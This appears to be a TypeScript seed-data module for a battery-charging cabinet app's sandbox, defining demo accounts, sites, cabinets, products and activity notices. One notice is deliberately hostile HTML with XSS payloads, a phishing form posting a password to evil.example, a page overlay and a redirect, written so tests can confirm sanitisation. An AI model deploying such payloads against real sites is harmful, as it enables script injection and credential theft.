// Demo data that the sandbox seeds into a new database. Plain constants only, so that the
// app's browser tests can import this module without pulling in the server.

export const DEMO_PHONE = '13800138000';
export const DEMO_PASSWORD = '123456';
export const DEMO_OPEN_PASSWORD = '654321';
export const DEMO_NAME = '演示用户';
export const DEMO_BALANCE = '100.00';
/** WeChat open id bound to the demo customer. */
export const DEMO_WECHAT_OPENID = 'oZuvioDemoWechat000000000001';

/** A second customer who occupies some compartments; never logged in by the tests. */
export const OTHER_PHONE = '13900139000';
export const OTHER_PASSWORD = '112233';

/** The home screen's product site. */
export const HOME_SITE_ID = 'mixohur779960';
export const SITE_IDS = { home: HOME_SITE_ID, second: 'qilanhe204517', far: 'tongzhou33021' } as const;

/** Cabinet ids (the device id that a cabinet QR code carries). */
export const CABINETS = {
  main: `${HOME_SITE_ID}_1001`,
  mainB: `${HOME_SITE_ID}_1002`,
  second: 'qilanhe204517_2001',
  far: 'tongzhou33021_3001',
} as const;

/** The QR texts printed on the cabinets: three "^" fields, or the bare device id. */
export const CABINET_QR = {
  main: `ZUVIO^${CABINETS.main}^A`,
  mainB: CABINETS.mainB,
  second: `ZUVIO^${CABINETS.second}^A`,
  far: `ZUVIO^${CABINETS.far}^A`,
} as const;

/** The QR text shown by the home site's own device (site device login). */
export const SITE_DEVICE_QR = `SITEQRCODE^${HOME_SITE_ID}`;

/** Compartment id of compartment n of a cabinet. */
export const compartmentId = (cabinet: string, n: number): string => `${cabinet}_${n}`;

/**
 * The main cabinet's ten compartments, one of every state:
 * 1, 2, 9, 10 free; 3 rented by the demo customer and empty; 4 the demo customer's order
 * charging; 5 the demo customer's order charged, in a compartment the demo customer rents;
 * 6 in use by another customer; 7 rented by another customer, empty; 8 rented by another
 * customer and in use.
 */
export const MAIN_CABINET_LAYOUT = {
  free: [1, 2, 9, 10],
  demoRentedEmpty: 3,
  demoCharging: 4,
  demoChargedRented: 5,
  otherInUse: 6,
  otherRentedEmpty: 7,
  otherRentedInUse: 8,
} as const;

/** The demo customer's batteries: two free ones, and the two lying in the demo orders. */
export const DEMO_BATTERIES = {
  free: [
    { guid: 'bat-demo-0001', title: '绿源48V' },
    { guid: 'bat-demo-0002', title: '雅迪60V' },
  ],
  charging: { guid: 'bat-demo-0003', title: '小牛锂电' },
  charged: { guid: 'bat-demo-0004', title: '爱玛备用' },
} as const;

/** Order numbers of the demo customer's two orders in progress. */
export const DEMO_ORDERS = {
  charging: { guid: 'ord-demo-charging', randomorderid: '202400000001' },
  charged: { guid: 'ord-demo-charged', randomorderid: '202400000002' },
} as const;

/** Products of the home site; prices in yuan. */
export const HOME_PRODUCTS = [
  { guid: 'prd-home-7', title: '周卡专享仓', price: '15.00', validate: '7' },
  { guid: 'prd-home-30', title: '月卡专享仓', price: '50.00', validate: '30' },
  { guid: 'prd-home-90', title: '季卡专享仓', price: '150.00', validate: '90' },
] as const;

/**
 * The demo position, where the main site stands on the map: GCJ-02, the coordinates of
 * the app's map and of the position it sends. And the service phone.
 */
export const DEMO_POSITION = { lon: 116.404, lat: 39.915 } as const;
/** The main site as the server keeps and sends it: BD-09 of the demo position. */
export const HOME_SITE_POSITION = { lon: 116.410369, lat: 39.921337 } as const;
export const SERVICE_PHONE = '400-800-6688';

/**
 * More sites around the demo position, for the nearby map: under 1 km, a few km and
 * tens of km away. Each has one cabinet of ten compartments, all free. Positions in
 * BD-09, as every site's; on the map each stands on the street of its address.
 */
export const NEARBY_SITES = [
  { id: 'dongdan110583', name: '东单驿站', address: '北京市东城区东单北大街2号', lon: 116.41839, lat: 39.920278, store: 50, elec: 120 },
  { id: 'jianguo770312', name: '建国门驿站', address: '北京市东城区建国门内大街18号', lon: 116.441523, lat: 39.913907, store: 45, elec: 115 },
  { id: 'chaoyang58214', name: '朝阳门驿站', address: '北京市朝阳区朝阳门外大街9号', lon: 116.456585, lat: 39.935691, store: 45, elec: 115 },
  { id: 'daxing4471902', name: '大兴黄村驿站', address: '北京市大兴区兴华大街3号', lon: 116.346629, lat: 39.735654, store: 30, elec: 100 },
  { id: 'shunyi2205617', name: '顺义新城驿站', address: '北京市顺义区府前中街6号', lon: 116.656405, lat: 40.136306, store: 30, elec: 100 },
] as const;

/**
 * The activity notices: rich content with pictures from the sandbox's own origin, and one
 * whose markup is hostile (scripts, handlers, script addresses, a page-covering style, a
 * form that asks for the password), so that the console and the app show it made harmless.
 */
export const ACTIVITY_NOTICES = [
  {
    name: '春季充值返现',
    image: 'advert-notice-1.svg',
    comment:
      '<h3>春季充值返现</h3><p><img src="/media/adverts/notice-photo-1.svg" alt="充值返现活动海报"></p>' +
      '<p>活动期间单笔充值满<strong>100元</strong>返<strong>10元</strong>，返现次日到账。</p>' +
      '<ul><li>活动时间：3月1日至3月31日</li><li>每位用户限参加三次</li></ul>' +
      '<p>详情请见 <a href="https://example.com/zuvio/spring">活动规则</a>。</p>',
  },
  {
    name: '新站点开业',
    image: 'advert-notice-2.svg',
    comment:
      '<h3>通州万达驿站开业</h3><p><img src="/media/adverts/notice-photo-2.svg" alt="新站点外景"></p>' +
      '<p>开业首周充电电费<em>八折</em>，欢迎就近使用。</p>',
  },
  {
    name: '安全演示：恶意内容',
    image: 'advert-notice-3.svg',
    comment:
      '<h3>安全演示</h3><p>这条通知的原始内容带有恶意代码，应用显示前会把它们去掉。</p>' +
      '<img src="x" onerror="alert(\'xss\')"><script>alert(\'xss\')</script>' +
      '<p><a href="javascript:alert(\'xss\')">点我领取红包</a></p>' +
      '<style>body{display:none}</style>' +
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:url(http://evil.example/steal.png)">页面已被遮罩</div>' +
      '<form action="http://evil.example/phish" method="post"><input name="pwd" placeholder="请输入登录密码"><button>提交</button></form>' +
      '<iframe srcdoc="&lt;script&gt;parent.alert(1)&lt;/script&gt;"></iframe>' +
      '<svg><script>alert(\'xss\')</script></svg><meta http-equiv="refresh" content="0;url=http://evil.example/">',
  },
] as const;
